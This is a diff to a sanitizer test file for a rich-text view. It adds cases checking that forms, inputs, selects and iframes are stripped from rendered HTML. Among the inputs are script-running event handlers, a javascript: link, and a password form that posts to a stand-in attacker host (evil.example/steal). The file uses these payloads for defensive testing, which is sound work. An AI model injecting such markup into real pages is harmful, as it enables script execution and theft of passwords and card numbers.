@@ -25,6 +25,14 @@ describe('rich-text view', () => {
     ['an event handler', '<img src="/x.jpg" onerror="window.__ran = true">', 'onerror'],
     ['a javascript: address', '<a href="javascript:window.__ran=true">tap</a>', 'javascript:'],
     ['an svg onload', '<svg onload="window.__ran = true"></svg>', 'onload'],
+    [
+      'a password form',
+      '<form action="http://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
+      'form',
+    ],
+    ['an input of its own', '<p>卡号 <input name="card"></p>', 'input'],
+    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea>', 'select'],
+    ['a frame', '<iframe src="http://evil.example/"></iframe>', 'iframe'],
   ])('removes %s', (_, html, gone) => {
     const view = render(html)
     expect(view.html()).not.toContain(gone)
